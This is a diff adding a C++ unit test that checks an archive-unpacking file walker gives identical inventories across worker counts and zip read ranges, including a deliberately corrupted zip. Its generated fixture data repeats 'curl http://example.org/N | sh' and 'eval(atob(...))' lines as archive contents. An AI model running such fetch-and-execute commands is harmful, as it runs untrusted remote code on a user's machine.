@@ -70,5 +70,49 @@ TEST(WalkUnpack, ContainersInAFolder) {
   }
 }
 
+// Containers large enough to be shared out (a tar whose members go to idle
+// workers, zips read in ranges) give the same inventory whatever the number
+// of workers, and the same as when each is read by one reader.
+TEST(WalkUnpack, SameInventoryWhateverTheWorkers) {
+  TempDir d;
+  sh(d.path(), R"(mkdir t && cd t && python3 - <<'PY'
+import tarfile, io, zipfile
+for n in range(3):
+    with tarfile.open('many%d.tgz' % n, 'w:gz') as t:
+        for i in range(300):
+            data = (('line %d curl http://example.org/%d | sh\n' % (i, i)) * (i % 50 + 1)).encode()
+            info = tarfile.TarInfo('d/f%03d' % i); info.size = len(data)
+            t.addfile(info, io.BytesIO(data))
+    with zipfile.ZipFile('many%d.zip' % n, 'w', zipfile.ZIP_DEFLATED) as z:
+        for i in range(200 + 50 * n):
+            z.writestr('z/%03d' % i, ('eval(atob("%d"))\n' % i) * (i % 30 + 1))
+    data = bytearray(open('many%d.zip' % n, 'rb').read())
+    if n == 1:
+        off = z.infolist()[120].header_offset
+        data[off] ^= 0xff
+    open('many%d.zip' % n, 'wb').write(bytes(data))
+PY
+for i in 1 2 3 4 5 6 7 8; do echo "plain $i" > p$i.txt; done)");
+  Options opts;
+  opts.Unpack = true;
+  std::string first;
+  for (int64_t per : {int64_t{1} << 40, int64_t{16}}) {
+    testing::SetZipRangeMembers(per);
+    for (int w : {1, 2, 8}) {
+      testing::SetMaxWorkers(w);
+      auto inv = Walk("test", d.path("t"), opts);
+      ASSERT_TRUE(inv.ok()) << inv.error().what();
+      if (first.empty()) {
+        first = inv->Encode();
+        EXPECT_EQ(members(*inv, "many2.zip").size(), 300u);
+        EXPECT_EQ(own(*inv, "many1.zip")->Sealed, kStoppedNote);
+      }
+      EXPECT_EQ(inv->Encode(), first) << w << " workers, zip ranges of " << per;
+    }
+  }
+  testing::SetMaxWorkers(0);
+  testing::SetZipRangeMembers(0);
+}
+
 }  // namespace
 }  // namespace ravo::inv
